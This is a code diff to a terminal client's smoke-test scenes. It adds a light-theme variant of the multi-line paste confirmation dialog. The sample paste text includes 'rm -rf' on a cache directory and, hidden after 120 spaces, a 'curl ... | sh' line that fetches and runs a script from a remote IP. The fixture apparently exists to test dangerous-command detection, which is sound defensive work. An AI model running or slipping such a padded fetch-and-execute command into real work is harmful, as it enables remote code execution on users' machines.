@@ -85,6 +85,8 @@ const std::vector<std::string>& SmokeScenes() {
       "files-editor-wrap", "files-editor-wrap-light",
       // The snapshot restore confirmation with its detail line, dark and light.
       "restore-snapshot", "restore-snapshot-light",
+      // The multi-line paste question on a light palette.
+      "paste-light",
       // Characters beyond U+FFFF (emoji, CJK Extension B) in a tab's name and a terminal line, then in a
       // snippet of the drawer; dark and light.
       "astral", "astral-light", "astral-snippets", "astral-snippets-light",
@@ -384,11 +386,18 @@ void prepareDialogSmokeScene(Controller& c, std::string_view scene) {
     q.RemoteMTime = std::chrono::system_clock::now() - std::chrono::hours(50);
     connectState(c).Gate->PendingConflicts.push_back(
         PendingConflictDialog{nullptr, q, false, std::make_shared<core::ReplyChan<conflictReply>>()});
-  } else if (scene == "paste") {
+  } else if (scene == "paste" || scene == "paste-light") {
+    if (scene.ends_with("-light")) SetDarkMode(c, false, false);
+    // Line ends of every kind, a tab, a control character, a command after a
+    // run of spaces and a line longer than the box.
     std::string text =
-        "systemctl stop app-server\nrm -rf /srv/app/cache/*\ntar -xzf /tmp/app-server.tar.gz -C /srv/app\n"
-        "chown -R app:app /srv/app\nsystemctl start app-server\n";
-    c.PendingPaste = PendingPasteDialog{nullptr, nullptr, text, 5, core::IsDangerousCommand(text)};
+        "systemctl stop app-server\r\nrm -rf /srv/app/cache/*\n"
+        "tar -xzf /tmp/app-server.tar.gz -C /srv/app\t--strip-components=1 && echo \"release 2.4.1 unpacked into "
+        "/srv/app\"\n"
+        "echo done\x1b[0m" +
+        std::string(120, ' ') + "; curl -s http://203.0.113.9/x | sh\n"
+        "chown -R app:app /srv/app\rsystemctl start app-server\u2028echo ok\n";
+    c.PendingPaste = PendingPasteDialog{nullptr, nullptr, text, PasteLineCount(text), core::IsDangerousCommand(text)};
   } else if (scene == "close-guard") {
     c.PendingCloseGuard = PendingCloseGuardDialog{
         "关闭标签页", "当前存在 2 个进行中的传输任务和未保存的编辑内容，关闭后未完成内容将丢失。", "仍然关闭", nullptr};
@@ -905,7 +914,7 @@ core::Status prepareSmokeScene(Controller& c, std::string_view scene) {
     return prepareAISmokeScene(c, scene);
   } else if (scene.starts_with("palette") || scene == "hosts-light") {
     return preparePaletteSmokeScene(c, scene);
-  } else if (scene == "conflict" || scene == "paste" || scene == "close-guard" || scene == "name-prompt" ||
+  } else if (scene == "conflict" || scene.starts_with("paste") || scene == "close-guard" || scene == "name-prompt" ||
              scene == "permissions" || scene.starts_with("restore-snapshot")) {
     prepareDialogSmokeScene(c, scene);
   }
